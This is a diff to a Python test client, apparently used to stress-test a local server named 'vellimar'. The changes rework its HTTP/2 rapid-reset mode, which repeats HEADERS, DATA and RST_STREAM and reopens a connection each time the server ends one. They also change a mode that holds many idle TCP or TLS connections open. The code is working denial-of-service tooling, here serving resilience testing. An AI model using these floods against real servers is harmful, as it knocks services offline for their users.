@@ -5,13 +5,15 @@ vellimar binary (Debian's python3 with the h2 package). All traffic goes to
 
   attack_client.py rst PORT N              N connections, each reset at once (SO_LINGER 0),
                                            from 8 threads; prints "done"
-  attack_client.py hold PORT N KIND [CA]   opens N connections and holds them until standard
-                                           input ends; KIND "tcp" never starts the TLS
+  attack_client.py hold PORT N KIND [CA]   opens N connections and holds them until it is
+                                           signalled; KIND "tcp" never starts the TLS
                                            handshake, "tls" finishes it (ALPN http/1.1) and
                                            then stays idle; prints "ready N" once all are open
-  attack_client.py reset PORT CA N BODY    one HTTP/2 connection: N times HEADERS, DATA with
-                                           the file BODY, RST_STREAM; prints a JSON object
-                                           {"sent", "refused"} (streams the server refused)
+  attack_client.py reset PORT CA N BODY    HTTP/2: N times HEADERS, DATA with the file BODY,
+                                           RST_STREAM, on one connection after another as the
+                                           server ends them; prints a JSON object {"sent",
+                                           "refused", "connections"} (refused: streams the
+                                           server refused)
   attack_client.py many PORT CA C S BODY   C HTTP/2 connections with S streams each, posting
                                            BODY and never resetting; waits up to 10 s and
                                            prints {"answered", "refused", "pending"}
@@ -93,9 +95,8 @@ def hold(port, n, kind, cafile):
     for t in threads:
         t.join()
     print("ready", len(socks), flush=True)
-    sys.stdin.read()
-    for s in socks:
-        s.close()
+    while True:
+        time.sleep(3600)
 
 
 def h2_connect(port, cafile):
@@ -112,22 +113,25 @@ def request_headers(port, length):
 
 
 def reset(port, cafile, n, body):
-    tls, conn = h2_connect(port, cafile)
     refused = 0
-    tls.setblocking(False)
+    connections = 0
 
-    def pump():
+    def pump(tls, conn):
         nonlocal refused
         while True:
             try:
                 data = tls.recv(65536)
             except (ssl.SSLWantReadError, BlockingIOError):
                 return True
+            except (OSError, ssl.SSLError):
+                return False
             if not data:
                 return False
             for ev in conn.receive_data(data):
                 if isinstance(ev, h2.events.StreamReset) and ev.error_code == h2.errors.ErrorCodes.REFUSED_STREAM:
                     refused += 1
+                elif isinstance(ev, h2.events.ConnectionTerminated):
+                    return False
             out = conn.data_to_send()
             if out:
                 tls.setblocking(True)
@@ -135,23 +139,33 @@ def reset(port, cafile, n, body):
                 tls.setblocking(False)
 
     sent = 0
-    for i in range(n):
-        sid = conn.get_next_available_stream_id()
-        conn.send_headers(sid, request_headers(port, len(body)))
-        conn.send_data(sid, body, end_stream=True)
-        conn.reset_stream(sid, error_code=h2.errors.ErrorCodes.CANCEL)
-        tls.setblocking(True)
-        tls.sendall(conn.data_to_send())
+    while sent < n:
+        # The server may end a connection that resets too fast (the HTTP/2
+        # library's own guard); the attacker then opens another.
+        tls, conn = h2_connect(port, cafile)
+        connections += 1
         tls.setblocking(False)
-        sent += 1
-        if i % 20 == 0 and not pump():
-            break
-    deadline = time.time() + 2
-    while time.time() < deadline:
-        select.select([tls], [], [], 0.1)
-        if not pump():
-            break
-    print(json.dumps({"sent": sent, "refused": refused}), flush=True)
+        alive = True
+        while alive and sent < n:
+            sid = conn.get_next_available_stream_id()
+            conn.send_headers(sid, request_headers(port, len(body)))
+            conn.send_data(sid, body, end_stream=True)
+            conn.reset_stream(sid, error_code=h2.errors.ErrorCodes.CANCEL)
+            try:
+                tls.setblocking(True)
+                tls.sendall(conn.data_to_send())
+                tls.setblocking(False)
+            except (OSError, ssl.SSLError):
+                break
+            sent += 1
+            if sent % 20 == 0:
+                alive = pump(tls, conn)
+        deadline = time.time() + (2 if sent >= n else 0.2)
+        while alive and time.time() < deadline:
+            select.select([tls], [], [], 0.1)
+            alive = pump(tls, conn)
+        tls.close()
+    print(json.dumps({"sent": sent, "refused": refused, "connections": connections}), flush=True)
 
 
 def many(port, cafile, nconn, nstreams, body):
